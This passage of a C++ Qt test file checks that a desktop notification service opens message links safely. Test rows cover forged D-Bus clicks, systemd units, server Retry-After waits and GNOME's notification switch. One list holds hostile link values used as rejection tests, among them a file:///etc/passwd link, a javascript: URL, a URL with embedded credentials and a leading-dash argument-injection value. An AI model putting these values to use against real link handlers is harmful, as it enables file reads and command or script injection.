        true);
    row("shell command", LinkKind::ShellCommand, "xdg-open " + sale, click, false, true);
    row("service runs the command", web, sale, click, false, true, {"x-quorin-action-default"});
    row("openLinks=never", web, sale, click, false, true, {}, " Never");
    row("run by systemd", web, sale, click, true, true, {}, "auto", true);
    const QStringList hostile{
        "ftp://store.example/offer",    "file:///etc/passwd",
        "javascript:alert(1)",          "https://user:secret@store.example/",
        "-https://store.example/",      "https://store.example/a\u00a0b",
        "https://store.example/\u202e", "https://store.example/" + QString(3000, u'x')};
    for (const QString& link : hostile) {
        row(qPrintable("hostile " + link.left(40)), web, link, click, false, true);
    }
}

// A click opens a message's web link once, in the default browser, with the service's token.
// Checked against a link clicked after it, which opens: once that one is logged, the row's click
// has done all it does.
void TestEngine::clicks()
{
    QFETCH(LinkKind, linkType);
    QFETCH(QString, link);
    QFETCH(QStringList, steps);
    QFETCH(bool, opened);
    QFETCH(bool, read);
    QFETCH(QStringList, capabilities);
    QFETCH(QString, openLinks);
    QFETCH(bool, systemd);
    QFile::remove(m_openedLog);
    // Each row under a new owner of the name, which is asked for its capabilities anew.
    const auto restartNotifications = [&](const QStringList& extra) {
        m_notifications->setExtraCapabilities(extra);
        m_notifications->stop();
        return m_notifications->start();
    };
    QVERIFY(restartNotifications(capabilities));
    QSettings(Config::configFilePath(), QSettings::IniFormat).setValue("openLinks", openLinks);
    // A service of systemd's has the user's systemd open links in units of their own.
    FakeUserManager manager;
    QDBusConnection managerBus = testing::clientConnection("systemd");
    auto leave = qScopeGuard([&] {
        qunsetenv("INVOCATION_ID");
        managerBus.unregisterObject("/org/freedesktop/systemd1");
    });
    if (systemd) {
        qputenv("INVOCATION_ID", "0123");
        QVERIFY(managerBus.registerVirtualObject("/org/freedesktop/systemd1", &manager) &&
                managerBus.registerService("org.freedesktop.systemd1"));
    }
    for (const auto& [id, type, text] :
         {std::tuple{40, linkType, link},
          std::tuple{41, LinkKind::WebLink, QString("http://sentinel.example/")}}) {
        MsgNotifyInfo info;
        info.fromJsonObject(message(id, type, text, QString(), now() + 3600, 0, "a & <b>"));
        messages()->insertMsgNotifyInfoRecord(info);
    }
    QVERIFY(runCycle());
    // No markup capability: the text goes out as it is.
    QCOMPARE(m_notifications->calls().constFirst().body, "a & <b>");
    const uint bubble = messages()->selectMsgNotifyInfoRecordById(40)->replace_id;
    for (const QString& step : steps) {
        if (step == QLatin1String("pruned")) {
            QVERIFY(DatabaseAdaptor::update("UPDATE msg_notify_info SET notify_times = 5"
                                            " WHERE id = 40"));
            QVERIFY(runCycle());
        } else if (step == QLatin1String("click")) {
            m_notifications->click(bubble, "token-1");
        } else if (step == QLatin1String("restart")) {
            QVERIFY(restartNotifications(capabilities));
        } else if (step == QLatin1String("forged click")) {
            QVERIFY(m_client.send(
                QDBusMessage::createTargetedSignal(QDBusConnection::sessionBus().baseService(),
                                                   "/org/freedesktop/Notifications",
                                                   "org.freedesktop.Notifications", "ActionInvoked")
                << bubble << QString("default")));
        } else {
            m_notifications->close(bubble, step.section(u' ', 1).toUInt());
        }
        QVERIFY(testing::notificationRoundTrip());
    }
    const auto stored = messages()->selectMsgNotifyInfoRecordById(40);
    QCOMPARE(stored ? stored->msg_read : read, read);
    QCOMPARE(queuedEvents().count("40/3"), read ? 1 : 0);
    // A link that opens, clicked after this row's click on a service that leaves clicks to us:
    // once it is logged, the row's click has done all it does.
    QSettings(Config::configFilePath(), QSettings::IniFormat).setValue("openLinks", "auto");
    QVERIFY(restartNotifications({}));
    QVERIFY(runCycle());
    m_notifications->click(messages()->selectMsgNotifyInfoRecordById(41)->replace_id);
    QStringList lines;
    QMN_TRY_VERIFY(
        (lines = testing::readLines(m_openedLog)).removeOne("1|http://sentinel.example/|"),
        testing::kAtOnceMs);
    QCOMPARE(lines, opened ? QStringList{"1|" + link + "|token-1"} : QStringList());
    QCOMPARE(manager.units, systemd ? 2 : 0); // this row's click and the later one
    // The unit lives on with the browser it started.
    QCOMPARE(manager.exitType, systemd ? "cgroup" : "");
}

void TestEngine::held_data()
{
    // The cycle before answered with a 503 and this Retry-After; empty: it was not asked.
    QTest::addColumn<QByteArray>("retryAfter");
    QTest::addColumn<uint>("state");
    QTest::addColumn<uint>("metered");
    // What the held cycle asks, sorted: upload and fetch may overlap.
    QTest::addColumn<QByteArrayList>("requests");
    using NM = FakeNetworkManager;
    QTest::newRow("server asked to wait")
        << QByteArray("3600") << uint(NM::Online) << uint(NM::Unmetered) << QByteArrayList{};
    QTest::newRow("disconnected") << QByteArray() << uint(NM::Disconnected) << uint(NM::Unmetered)
                                  << QByteArrayList{};
    QTest::newRow("local only") << QByteArray() << uint(NM::Local) << uint(NM::Unmetered)
                                << QByteArrayList{};
    QTest::newRow("metered") << QByteArray() << uint(NM::Online) << uint(NM::Metered)
                             << QByteArrayList{"GET /store-dist-message/operActivity/"
                                               "msgNotifyInfos",
                                               "POST /store-dist-message/operActivity/report/"
                                               "msgNotifyInfo"};
}

// While the server's Retry-After runs or the link is down, a cycle asks nothing and counts no
// failed upload; on a metered link it fetches and uploads but leaves the images for a link that
// is not. The stored messages are shown either way. Once the wait has passed or the link is
// back, the next cycle asks again and brings the images.
void TestEngine::held()
{
    QFETCH(QByteArray, retryAfter);
    QFETCH(uint, state);
    QFETCH(uint, metered);
    QFETCH(QByteArrayList, requests);
    using NM = FakeNetworkManager;
    const bool busy = !retryAfter.isEmpty();
    ServerGate* gate = Singleton<MsgNotifyService>::instance()->gate();
    // Once the service has seen it.
    const auto setNetwork = [&](uint nmState, uint nmMetered) {
        m_network->set(nmState, nmMetered);
        return testing::waitFor(
            [&] {
                return (gate->network() == ServerGate::Network::Online) ==
                           (nmState == NM::Online) &&
                       gate->metered() == (nmMetered == NM::Metered);
            },
            testing::kAtOnceMs);
    };
    QFile::remove(cached("70.png"));
    seed(70, now() + 3600, 0, image("70.png"), false);
    events()->insertMsgEventInfoRecord(MsgEventInfo(70, 5, EventKind::Closed));
    if (busy) {
        serveBusy(retryAfter);
        QVERIFY(runCycle());
        m_server->clearRequests();
    }
    auto restore = qScopeGuard([&] { m_network->set(NM::Online, NM::Unmetered); });
    QVERIFY(setNetwork(state, metered));
    serve({pageBody({message(71, kNoLink, QString(), image("71.png"), now() + 3600)})});
    serveReports(HttpResponse::json(R"({"status":200})"));
    QVERIFY(runCycle());
    QByteArrayList sent;
    for (const HttpRequest& request : m_server->requests()) {
        sent << request.method + ' ' + request.path();
    }
    std::sort(sent.begin(), sent.end());
    QCOMPARE(sent, requests);
    // The 503 counted one failed upload; the held cycle none.
    const int first = events()->selectMsgEventInfoRecords().firstKey();
    QCOMPARE(events()->selectMsgEventInfoRecordById(first)->retry_times, busy ? 1 : 0);
    for (const auto& call : m_notifications->calls()) {
        QVERIFY(call.appIcon.isEmpty());
    }
    QVERIFY(sentCalls().constFirst().startsWith("title 70:"));

    // An hour later.
    gate->setClock([] { return QDateTime::currentMSecsSinceEpoch() + 3'601'000; });
    auto realClock = qScopeGuard([&] { gate->setClock({}); });
    QVERIFY(setNetwork(NM::Online, NM::Unmetered));
    QVERIFY(runCycle());
    QVERIFY(messages()->selectMsgNotifyInfoRecordById(70)->image_downloaded);
}

// The wait the server asked for holds the next process too, and --status tells until when.
void TestEngine::serverWaitOutlivesTheProcess()
{
    serveBusy("3600");
    QVERIFY(runCycle());
    m_server->clearRequests();
    const testing::QueryRun status = testing::runQuery({"--status"});
    QVERIFY2(status.out.contains("next request   server asked to wait until "), status.out);
    m_service->unregisterDBus();
    auto restore = qScopeGuard([&] {
        Singleton<MsgNotifyService>::instance()->gate()->record(200, {}, {});
        QSettings(Config::configFilePath(), QSettings::IniFormat).remove("serverNotBefore");
    });
    auto other = testing::makeProcess(QMN_STANDALONE_PATH, {});
    other->start();
    QVERIFY(other->waitForStarted() && testing::waitForNameOwner(kService));
    QVERIFY(runCycle());
    other->terminate();
    QVERIFY(other->waitForFinished(testing::kAtOnceMs));
    QCOMPARE(m_server->requests().size(), 0);
    QVERIFY(testing::waitForNameOwner(kService, false));
    m_service = std::make_unique<DBusInterface>("");
    QVERIFY(m_service->registerDBus());
}

void TestEngine::desktopSwitch_data()
{
    // GNOME's switch for our desktop entry; unset: never touched.
    QTest::addColumn<QVariant>("enable");
    QTest::newRow("never touched") << QVariant();
    QTest::newRow("on") << QVariant(true);
    QTest::newRow("off") << QVariant(false);
}

// Off in the desktop's settings, a cycle fetches and stores but shows nothing, and the message
// stays due for when it is turned on again; the query program says why.
void TestEngine::desktopSwitch()
{
    QFETCH(QVariant, enable);
    // Where GNOME Settings and GNOME Shell keep it for the entry com.quorin.MsgNotification.
    GSettings* gnome = g_settings_new_with_path(
        "org.gnome.desktop.notifications.application",
        "/org/gnome/desktop/notifications/application/com-quorin-msgnotification/");
    auto restore = qScopeGuard([gnome] {
        g_settings_reset(gnome, "enable");
        g_settings_sync();
        g_object_unref(gnome);
    });
    if (enable.isValid()) {
        g_settings_set_boolean(gnome, "enable", enable.toBool());
    }
    g_settings_sync();
    serve({pageBody(
              {message(1, LinkKind::WebLink, "https://store.test/1", QString(), now() + 86400)})},
          {"1001"});
    QVERIFY(runCycle());
    const bool shown = enable.toBool() || !enable.isValid();
    QCOMPARE(storedMessages(), QStringList{shown ? "1 1/1 0 0" : "1 0/0 0 0"});
    QCOMPARE(queuedEvents(), shown ? QStringList({"1/1", "1/2"}) : QStringList{"1/1"});
    const testing::QueryRun status = testing::runQuery({"--status"});
    QCOMPARE(status.out.contains("switched       off in the desktop's notification settings\n"),
             !shown);
}

QMN_TEST_MAIN(TestEngine)
#include "tst_engine.moc"
